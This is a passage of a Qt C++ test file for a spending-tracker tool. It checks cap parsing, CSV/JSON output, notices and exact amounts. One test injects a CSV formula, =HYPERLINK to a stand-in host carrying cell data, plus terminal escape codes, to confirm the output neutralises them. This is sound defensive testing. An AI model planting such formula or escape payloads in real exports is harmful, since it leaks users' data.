            QVERIFY2(blocks.contains(banner), qPrintable(banner));
        // The counted order ids, taken from the "Enga/order id: " lines with those 15 characters
        // cut, must be the T, P and F ids in that order.
        QStringList reported;
        for (const QString &line : blocks.split(u'\n'))
            if (line.startsWith(u"Enga/order id: "_qs))
                reported.append(line.mid(15));
        QCOMPARE(reported, ids);
    }

    void capTakesTheFormsOfTheWindowsField_data()
    {
        QTest::addColumn<QString>("cap");
        QTest::addColumn<double>("read"); // negative: refused with status 2

        // Forms read as a cap; the JSON must show the number given in read.
        QTest::newRow("digits") << "2000000" << 2000000.0;
        QTest::newRow("grouped with dots") << "2.000.000" << 2000000.0;
        QTest::newRow("grouped with blanks") << "2 000 000" << 2000000.0;
        QTest::newRow("as the program writes amounts") << "1.500.000đ" << 1500000.0;
        QTest::newRow("zero") << "0" << 0.0;
        // Forms refused before anything is asked: words, a last group of two digits, fractions,
        // commas, signs, exponents and empty text.
        QTest::newRow("a word for millions") << "15tr" << -1.0;
        QTest::newRow("a last group of two") << "2.500.00" << -1.0;
        QTest::newRow("a fraction") << "2.5" << -1.0;
        QTest::newRow("commas") << "1,500,000" << -1.0;
        QTest::newRow("negative") << "-1" << -1.0;
        QTest::newRow("exponent") << "1e6" << -1.0;
        QTest::newRow("empty") << "" << -1.0;
    }

    // `--cap` reads what the Max corp field stores, and refuses what it refuses before any
    // history is asked.
    void capTakesTheFormsOfTheWindowsField()
    {
        QFETCH(QString, cap);
        QFETCH(double, read);
        // A refused cap ends the run before any history is asked for, so nothing is printed and
        // the parcel path sees no request.
        if (read < 0) {
            const Outcome outcome = runCheck({"check", "--cap", cap});
            QVERIFY2(outcome.status == 2, outcome.err.constData());
            QVERIFY2(outcome.err.contains("--cap takes"), outcome.err.constData());
            QVERIFY(outcome.out.isEmpty());
            QVERIFY(_standIn.requests(parcelHistoryPath()).isEmpty());
            return;
        }
        // Only parcels are asked; left must be the cap as read minus the total.
        const Outcome outcome =
            runWithToken({"--services", "P", "--format", "json", "--cap", cap});
        QVERIFY2(outcome.status == 0, outcome.err.constData());
        const Json document = Json::parse(outcome.out.toStdString(), nullptr, false);
        QVERIFY2(document.is_object(), outcome.out.constData());
        QCOMPARE(document["cap"].get<double>(), read);
        QCOMPARE(document["left"].get<double>(), read - document["total"].get<double>());
    }

    void csvOfTheWindowAndTheCommandLineAgree()
    {
        // Addresses a CSV reader must give back whole (a comma, quotes and a line break), once a
        // spreadsheet can no longer run them nor a terminal their escapes.
        const QString awkward = QStringLiteral(
            "=HYPERLINK(\"http://x.invalid/?d=\"&A1)\u001b[2J12, Lê \"Lợi\"\nQuận 1");
        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
        const StandInAccount account = StandInService::demoAccount();
        const QStringList tripIds =
            _standIn.expected(u'T', period.start, period.end, account.userId).ids;
        QVERIFY(!tripIds.isEmpty());
        // The first two trips get the awkward pickup address, JSON-encoded as the service sends
        // its fields.
        _standIn.injectFault(configText(EncodedConfig::pathTripHistory),
                             StandInService::Fault::editOrders(
                                 tripIds.mid(0, 2), QStringLiteral("pickup_address"),
                                 QByteArray::fromStdString(Json(awkward.toStdString()).dump())),
                             1000);

        // The window side: an AppRoot on in-memory stores with the demo user set in its config,
        // whose home screen and allowance panel run the same check.
        AppRoot::Pieces pieces;
        pieces.store = std::make_shared<MemoryPreferencesStore>();
        pieces.credentials = std::make_shared<FakeCredentialStore>();
        pieces.deviceIdentifier = std::make_shared<FixedIdentifier>();
        pieces.client.baseAddress = _standIn.baseUrl().toString();
        AppRoot root(std::move(pieces));
        waitForTask(root.start());
        root.config().setUserInfo(std::make_shared<UserRecord>(
            UserRecord{account.userName, account.userId, account.accessToken}));
        HomePageModel home(&root.context());
        AllowancePanelModel panel;
        panel.setHome(&home);
        QTRY_VERIFY(!home.isLoading());
        // panel.check() starts the run; the test then waits up to a minute for its total.
        panel.check();
        QTRY_VERIFY_WITH_TIMEOUT(home.checkRun()->total().isValid(), 60000);
        const QByteArray window = panel.csvDocument();

        const Outcome outcome = runWithToken({QStringLiteral("--format"), QStringLiteral("csv")});
        QVERIFY2(outcome.status == 0, outcome.err.constData());
        QCOMPARE(outcome.out, window);
        // The document begins with the UTF-8 byte order mark, which Python's utf-8-sig below
        // removes.
        QVERIFY(window.startsWith("\xEF\xBB\xBF"));

        // Read back by Python's RFC 4180 reader.
        const QString file = _home->filePath(QStringLiteral("orders.csv"));
        QFile out(file);
        QVERIFY(out.open(QIODevice::WriteOnly));
        out.write(outcome.out);
        out.close();
        QProcess python;
        python.start(QStringLiteral("python3"),
                     {QStringLiteral("-c"),
                      QStringLiteral("import csv, json, sys\n"
                                     "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
                                     "    print(json.dumps(list(csv.reader(f))))"),
                      file});
        // Without python3, only the read-back is skipped; the byte comparison above has already
        // passed.
        if (!python.waitForStarted())
            QSKIP("python3 is not installed");
        QVERIFY(python.waitForFinished());
        const Json read = Json::parse(python.readAllStandardOutput().toStdString(), nullptr, false);
        QVERIFY(read.is_array());
        QList<QStringList> rows;
        for (const Json &row : read) {
            QStringList fields;
            for (const Json &field : row)
                fields.append(QString::fromStdString(field.get<std::string>()));
            rows.append(fields);
        }
        // The header and each row must come back as OrderCsv builds them once CsvText::cell has
        // passed over each field, so commas, quotes and the line break survive the round trip.
        QCOMPARE(rows.value(0), OrderCsv::header());
        QList<QStringList> cells = OrderCsv::rows(OrderCsv::countedOrders(*home.checkRun()->result()));
        for (QStringList &row : cells)
            for (QString &field : row)
                field = CsvText::cell(field);
        QCOMPARE(rows.mid(1), cells);
        // Column 3 of the first data row holds the first trip's pickup address: the formula start
        // gains a leading apostrophe and the escape character is gone, while the rest comes back
        // whole.
        QCOMPARE(
            rows.value(1).value(3),
            QStringLiteral("'=HYPERLINK(\"http://x.invalid/?d=\"&A1)[2J12, Lê \"Lợi\"\nQuận 1"));
    }

    // A run of the command line is kept where the window reads its months: "Các tháng đã check"
    // lists this month and the previous one once each was checked, newest first, with the
    // stand-in's totals.
    void runsAreListedInTheWindowsHistory()
    {
        const StandInAccount account = StandInService::demoAccount();
        const QDate today = QDate::currentDate();
        QList<StandInService::Period> periods;
        // Two command-line runs, this month and the previous one, each with a cap of 100000000.
        for (const int monthsBack : {0, 1}) {
            QStringList arguments{QStringLiteral("--cap"), QStringLiteral("100000000")};
            if (monthsBack == 1)
                arguments << QStringLiteral("--month") << QStringLiteral("previous");
            const Outcome outcome = runWithToken(arguments);
            QVERIFY2(outcome.status == 0, outcome.err.constData());
            periods.append(StandInService::billingPeriod(today, monthsBack));
        }

        // A window-side root that reads results through SqliteResultStore from the store file the
        // runs wrote.
        AppRoot::Pieces pieces;
        pieces.store = std::make_shared<MemoryPreferencesStore>();
        pieces.credentials = std::make_shared<FakeCredentialStore>();
        pieces.deviceIdentifier = std::make_shared<FixedIdentifier>();
        pieces.results = std::make_shared<SqliteResultStore>(storePath());
        AppRoot root(std::move(pieces));
        root.config().setUserInfo(std::make_shared<UserRecord>(
            UserRecord{account.userName, account.userId, account.accessToken}));
        // QAbstractItemModelTester checks the model's signals and rows while setApp fills it.
        PeriodHistoryModel history;
        QAbstractItemModelTester tester(&history);
        history.setApp(&root.context());

        // Two rows, newest first, so row 0 is this month, in the same order as periods.
        QCOMPARE(history.rowCount(), 2);
        for (int row = 0; row < 2; ++row) {
            const StandInService::Period period = periods.at(row);
            double total = 0.0;
            for (const QChar code : {u'T', u'P', u'F'})
                total += _standIn.expected(code, period.start, period.end, account.userId).total;
            const QModelIndex index = history.index(row);
            QCOMPARE(index.data(PeriodHistoryModel::PeriodRole).toString(),
                     DateFormat::format(period.start, u"dd/MM/yyyy"_qs) + u" -> "_qs +
                         DateFormat::format(period.end, u"dd/MM/yyyy"_qs));
            QCOMPARE(index.data(PeriodHistoryModel::TotalRole).toString(),
                     u"Đã dùng: "_qs + Money::format(total));
            QCOMPARE(index.data(PeriodHistoryModel::CapRole).toString(),
                     u"Hạn mức: "_qs + Money::format(100000000.0));
        }
    }

    // --all: each service's counted orders as without it, then the ones not counted, the
    // reason in a last column; the same orders and reasons as the JSON's.
    void csvWithAllAddsTheOrdersNotCounted()
    {
        // Three runs of the same services: JSON as the reference, plain CSV, and CSV with --all.
        const QStringList services{QStringLiteral("--services"), QStringLiteral("P,F")};
        const Outcome json = runWithToken(QStringList(services) << "--format" << "json");
        QVERIFY2(json.status == 0, json.err.constData());
        const Outcome plain = runWithToken(QStringList(services) << "--format" << "csv");
        const Outcome all = runWithToken(QStringList(services) << "--format" << "csv" << "--all");
        QVERIFY2(all.status == 0, all.err.constData());

        const QList<QByteArray> lines = all.out.split('\n');
        // The header with the reason column, after the byte order mark.
        QCOMPARE(lines.value(0).trimmed(), "\xEF\xBB\xBF" + OrderCsv::header(true).join(u',').toUtf8());
        // Parcel and food fields hold no line break: one order a line. The reason is the last
        // field, a code with no comma.
        QList<QPair<QString, QString>> rows;
        QStringList counted;
        // Lines are split at each comma, which the comment above allows: field 0 is the service
        // code, field 2 the order id and the last field the reason, empty for a counted order.
        for (qsizetype i = 1; i < lines.size(); ++i) {
            const QByteArray line = lines.at(i).trimmed();
            if (line.isEmpty())
                continue;
            const QList<QByteArray> fields = line.split(',');
            const QString id = QString::fromUtf8(fields.value(2));
            const QString reason = QString::fromUtf8(fields.last());
            if (reason.isEmpty())
                counted.append(id);
            else
                rows.append({QString::fromUtf8(fields.value(0)) + u':' + id, reason});
        }
        const Json document = Json::parse(json.out.toStdString(), nullptr, false);
        QList<QPair<QString, QString>> fromJson;
        QStringList countedInJson;
        // From the JSON: the excluded orders as code:id with their reasons, in service order, and
        // the counted ids.
        for (const Json &entry : document["services"]) {
            const QString code = QString::fromStdString(entry["service"]);
            for (const Json &record : entry["records"])
                countedInJson.append(QString::fromStdString(record["id"]));
            for (const Json &order : entry["excluded"])
                fromJson.append({code + u':' + QString::fromStdString(order["id"]),
                                 QString::fromStdString(order["reason"])});
        }
        // At least one excluded order must be present, or the comparison proves nothing.
        QVERIFY(!fromJson.isEmpty());
        QCOMPARE(rows, fromJson);
        QCOMPARE(counted, countedInJson);
        // Without --all: the window's file, no reason column.
        QVERIFY(plain.out.startsWith("\xEF\xBB\xBF" + OrderCsv::header().join(u',').toUtf8() + "\r\n"));
    }

    // Two identical daily runs at just over 85 % of the cap: the first sends the 80 % notice, and
    // the second sends none, since that threshold was already noted.
    void dailyCheckWarnsOncePerThreshold()
    {
        ListeningDesktop desktop;
        if (!desktop.listening())
            QSKIP("no session bus");
        // The timer's own command, with the token handed over as the test has no stored session.
        const QStringList command = notifyingCheck(StandInService::demoAccount());
        QVERIFY(!command.isEmpty());
        const QByteArray token = StandInService::demoAccount().accessToken.toUtf8();
        QCOMPARE(runCheck(command, token).status, 0);
        QTRY_COMPARE(desktop.listener.titles, QStringList{"Tallyvane: đã dùng 80 % hạn mức"});
        QCOMPARE(runCheck(command, token).status, 0);
        // A short wait lets a late second notice arrive before the count is checked.
        QTest::qWait(200);
        QCOMPARE(desktop.listener.titles.size(), 1);
    }

    // Three checks at once for the same account and threshold must send one notice between them.
    void checksAtOnceNotifyOnce()
    {
        ListeningDesktop desktop;
        if (!desktop.listening())
            QSKIP("no session bus");
        const QStringList command = notifyingCheck(StandInService::demoAccount());
        QVERIFY(!command.isEmpty());
        // Made beforehand: the three meet at the claim, not at the store's making.
        SqlitePreferencesStore::open(storePath());
        const QByteArray token = StandInService::demoAccount().accessToken.toUtf8();
        // Started together, so the three meet at the store's claim at the same time.
        const QList<Outcome> outcomes =
            runChecks({{command, token}, {command, token}, {command, token}});
        for (const Outcome &outcome : outcomes)
            QVERIFY2(outcome.status == 0, outcome.err.constData());
        QTRY_COMPARE(desktop.listener.titles, QStringList{"Tallyvane: đã dùng 80 % hạn mức"});
        QTest::qWait(200);
        QCOMPARE(desktop.listener.titles.size(), 1);
    }

    // Notices are kept per account: the second account's first run notifies again, and the first
    // account's repeat does not.
    void eachAccountHearsItsOwn()
    {
        ListeningDesktop desktop;
        if (!desktop.listening())
            QSKIP("no session bus");
        const QString title = QStringLiteral("Tallyvane: đã dùng 80 % hạn mức");
        const StandInAccount first = StandInService::demoAccount();
        const StandInAccount second = StandInService::directAccount();
        // First makes sure that the second account has spending this period, so that its run can
        // notify.
        QVERIFY(!notifyingCheck(second).isEmpty());
        QCOMPARE(runCheck(notifyingCheck(first), first.accessToken.toUtf8()).status, 0);
        QTRY_COMPARE(desktop.listener.titles, QStringList{title});
        QCOMPARE(runCheck(notifyingCheck(second), second.accessToken.toUtf8()).status, 0);
        QTRY_COMPARE(desktop.listener.titles, (QStringList{title, title}));
        QCOMPARE(runCheck(notifyingCheck(first), first.accessToken.toUtf8()).status, 0);
        QTest::qWait(200);
        QCOMPARE(desktop.listener.titles.size(), 2);
    }

    // storeFault is "locked" when another program holds the write lock, or names a notice row
    // given a value of the wrong kind; heard lists the expected titles; saying must appear on
    // standard error.
    void noticeBookkeepingNeverStopsTheCheck_data()
    {
        QTest::addColumn<QString>("storeFault");
        QTest::addColumn<bool>("parcelFails");
        QTest::addColumn<int>("status");
        QTest::addColumn<QStringList>("heard");
        QTest::addColumn<QString>("saying");
        const QString passed = QStringLiteral("Tallyvane: đã dùng 80 % hạn mức");
        QTest::newRow("store locked by another program")
            << "locked" << false << 0 << QStringList() << "cannot keep which notices were sent";
        QTest::newRow("store locked, a service failed")
            << "locked" << true << 4 << QStringList() << "cannot keep which notices were sent";
        // An integer where the earlier notices were kept still lets the 80 % notice through.
        QTest::newRow("the earlier notice row holding an integer")
            << "earlier row" << false << 0 << QStringList{passed} << "";
        QTest::newRow("this threshold's row holding an integer")
            << "integer row" << false << 0 << QStringList() << "";
        QTest::newRow("a higher threshold's row holding an odd text")
            << "higher row" << false << 0 << QStringList() << "";
    }

    void noticeBookkeepingNeverStopsTheCheck()
    {
        QFETCH(QString, storeFault);
        QFETCH(bool, parcelFails);
        QFETCH(int, status);
        QFETCH(QStringList, heard);
        QFETCH(QString, saying);
        ListeningDesktop desktop;
        if (!desktop.listening())
            QSKIP("no session bus");
        const StandInAccount account = StandInService::demoAccount();
        const QStringList command = notifyingCheck(account);
        QVERIFY(!command.isEmpty());
        {
            // The odd rows are written through the store with CapWarnings' keys, and the store
            // closes at the end of the block, so the lock below is the only one held during the
            // run.
            const auto opened = SqlitePreferencesStore::open(storePath());
            CapWarnings warnings(*opened.store, account.userId);
            const QDate periodStart =
                StandInService::billingPeriod(QDate::currentDate()).start.date();
            if (storeFault == u"earlier row")
                opened.store->setInt(QString::fromLatin1(CapWarnings::storeKey), 7);
            else if (storeFault == u"integer row")
                opened.store->setInt(warnings.key(periodStart, QStringLiteral("80")), 7);
            else if (storeFault == u"higher row")
                opened.store->setString(warnings.key(periodStart, QStringLiteral("100")),
                                        QStringLiteral("\u0001?"));
        }
        // OtherProgram opens the file in every row but takes the lock only for "locked".
        OtherProgram other(storePath());
        if (storeFault == u"locked")
            QVERIFY(other.lock());
        if (parcelFails)
            _standIn.injectFault(parcelHistoryPath(), StandInService::Fault::serverError(), 1000);

        const Outcome outcome = runCheck(command, account.accessToken.toUtf8());
        QVERIFY2(outcome.status == status, outcome.err.constData());
        QVERIFY2(outcome.err.contains(saying.toUtf8()), outcome.err.constData());
        // Whatever the bookkeeping met, the report is printed.
        QVERIFY(outcome.out.contains("Tổng cộng"));
        QTest::qWait(200);
        // The exact titles heard: one 80 % notice or none.
        QCOMPARE(desktop.listener.titles, heard);
    }

    // exact is the integer each output must show; -1 marks an amount the check has to refuse,
    // failing the parcel scan with status 4.
    void amountsAreWrittenExactlyOrNotAtAll_data()
    {
        QTest::addColumn<QByteArray>("amount"); // as the service writes it
        QTest::addColumn<qint64>("exact");      // -1: not readable
        QTest::newRow("0") << QByteArray("0") << qint64(0);
        QTest::newRow("1") << QByteArray("1") << qint64(1);
        QTest::newRow("652000 written with a fraction") << QByteArray("652000.0") << qint64(652000);
        // 2^52 is still held exactly in a double.
        QTest::newRow("2^52") << QByteArray("4503599627370496") << qint64(4503599627370496);
        // Exact itself, but the month's other orders take the service's sum past exactness.
        QTest::newRow("2^53 - 1") << QByteArray("9007199254740991") << qint64(-1);
        QTest::newRow("2^53") << QByteArray("9007199254740992") << qint64(-1);
        QTest::newRow("2^53 + 1, read as 2^53") << QByteArray("9007199254740993") << qint64(-1);
        QTest::newRow("2^63") << QByteArray("9223372036854775808") << qint64(-1);
        QTest::newRow("2^63 as a text") << QByteArray("\"9223372036854775808\"") << qint64(-1);
        QTest::newRow("1e19") << QByteArray("1e19") << qint64(-1);
        QTest::newRow("1e308") << QByteArray("1e308") << qint64(-1);
    }

    // The same order's amount in the JSON, the CSV and the report, or the parcel scan failing.
    void amountsAreWrittenExactlyOrNotAtAll()
    {
        QFETCH(QByteArray, amount);
        QFETCH(qint64, exact);
        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
        const QStringList ids =
            _standIn.expected(u'P', period.start, period.end, StandInService::demoAccount().userId)
                .ids;
        QVERIFY(!ids.isEmpty());
        const QString id = ids.first();
        QStringList written;
        // The same edit is injected before each of the three runs, one per format: json, csv, then
        // text.
        for (const char *format : {"json", "csv", "text"}) {
            _standIn.injectFault(
                parcelHistoryPath(),
                StandInService::Fault::editOrders({id}, QStringLiteral("amount"), amount), 1000);
            const Outcome outcome =
                runWithToken({"--services", "P", "--format", QString::fromLatin1(format)});
            // Status 4 for a refused amount, 0 otherwise.
            QVERIFY2(outcome.status == (exact < 0 ? 4 : 0), outcome.err.constData());
            written.append(QString::fromUtf8(outcome.out));
            // A refused amount is named on standard error with one of two messages.
            if (exact < 0)
                QVERIFY2(outcome.err.contains("không đọc được") ||
                             outcome.err.contains("Tổng tiền quá lớn"),
                         outcome.err.constData());
        }

        const Json document = Json::parse(written.at(0).toStdString(), nullptr, false);
        QVERIFY(document.is_object());
        // services[0] is parcels, the only service asked for.
        const Json &parcels = document["services"][0];
        Json record;
        for (const Json &each : parcels["records"])
            if (each["id"] == id.toStdString())
                record = each;
        // The CSV rows whose third field is the order id; lines end with CRLF.
        const QList<QStringList> rows = [&] {
            QList<QStringList> found;
            for (const QString &line : written.at(1).split(QStringLiteral("\r\n")))
                if (line.split(u',').value(2) == id)
                    found.append(line.split(u','));
            return found;
        }();
        // A refused amount leaves the order out of every output: no JSON record, no CSV row, no
        // report entry.
        if (exact < 0) {
            QVERIFY(parcels["failure"].is_string());
            QVERIFY(record.is_null());
            QVERIFY(rows.isEmpty());
            // Named in the failure, not written as an order.
            QVERIFY(!written.at(2).contains(QStringLiteral("Enga/order id: ") + id));
            return;
        }
        // An integer in the JSON, 652000 and not 652000.0.
        QVERIFY(record["amount"].is_number_integer());
        QCOMPARE(record["amount"].get<qint64>(), exact);
        // Below 1000000 the document's total is checked to be an integer as well.
        if (exact < 1000000)
            QVERIFY(document["total"].is_number_integer());
        QCOMPARE(rows.size(), 1);
        // Amounts are the last column, and never quoted.
        QCOMPARE(rows.first().last(), QString::number(exact));
        // The order's entry in the report ends with its amount.
        const QString report = written.at(2);
        // The first "Tổng cộng : " after the order id is that order's own amount line, compared up
        // to the line end.
        const qsizetype entry = report.indexOf(id);
        QVERIFY(entry >= 0);
        const qsizetype line = report.indexOf(QStringLiteral("Tổng cộng : "), entry);
        QVERIFY(line > entry);
        QCOMPARE(report.mid(line, report.indexOf(u'\n', line) - line),
                 QStringLiteral("Tổng cộng : ") + Money::format(double(exact)));
    }

    // The hostile text goes into a parcel's from address and into the trip history's error
    // message, so both a record and a failure carry it.
    void nothingFromTheServiceReachesTheTerminalAsAControl()
    {
        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
        const QStringList ids =
            _standIn.expected(u'P', period.start, period.end, StandInService::demoAccount().userId)
                .ids;
        QVERIFY(!ids.isEmpty());
        // JSON-encoded, so the control characters reach the check as escapes in the service's
        // answer.
        const QByteArray hostile =
            QByteArray::fromStdString(Json(hostileText.toStdString()).dump());
        QList<Outcome> outcomes;
        for (const char *format : {"text", "json"}) {
            _standIn.injectFault(parcelHistoryPath(),
                                 StandInService::Fault::editOrders(
                                     ids.mid(0, 1), QStringLiteral("from_address"), hostile),
                                 1000);
            _standIn.injectFault(configText(EncodedConfig::pathTripHistory),
                                 StandInService::Fault::errorCode(500, hostileText), 1000);
            outcomes.append(
                runWithToken({"--services", "T,P", "--format", QString::fromLatin1(format)}));
        }
        for (const Outcome &outcome : outcomes) {
            // Status 4, since the trip history fails.
            QVERIFY2(outcome.status == 4, outcome.err.constData());
            // The readable part of the address still arrives, but no control character on either
            // stream.
            QVERIFY2(outcome.err.contains("12 Lê Lợi"), outcome.err.constData());
            QVERIFY2(firstControl(outcome.err).isEmpty(), outcome.err.toPercentEncoding(" :,"));
            QVERIFY2(firstControl(outcome.out).isEmpty(), qPrintable(firstControl(outcome.out)));
        }
        QVERIFY(outcomes.at(0).out.contains("12 Lê Lợi"));
        // The JSON escapes them instead: a reader gets the address as the service gave it.
        const Json document = Json::parse(outcomes.at(1).out.toStdString(), nullptr, false);
        QVERIFY(document.is_object());
        QStringList from;
        // services[1] is parcels, since T comes first.
        for (const Json &record : document["services"][1]["records"])
            from.append(QString::fromStdString(record["from"]));
        QVERIFY(from.contains(hostileText));
    }

    void helpAndVersionNeedNoService()
    {
        const Outcome help = runCheck({QStringLiteral("--help")});
        QCOMPARE(help.status, 0);
        // The program's name, not the path it was started by.
        QVERIFY2(help.out.startsWith("Usage: tallyvane [options] check\n"),
                 help.out.left(80).constData());
        // Every option and the exit status section are named in the help.
        for (const char *part : {"--month", "--services", "--cap", "--format", "--token-stdin",
                                 "--notify", "--verbose", "Exit status"})
            QVERIFY2(help.out.contains(part), part);
        const Outcome version = runCheck({QStringLiteral("--version")});
        QCOMPARE(version.status, 0);
        QVERIFY(version.out.startsWith("tallyvane "));
        QVERIFY(_standIn.requests().isEmpty());
    }
};

QTEST_GUILESS_MAIN(TestCommandLineCheck)
#include "tst_command_line_check.moc"
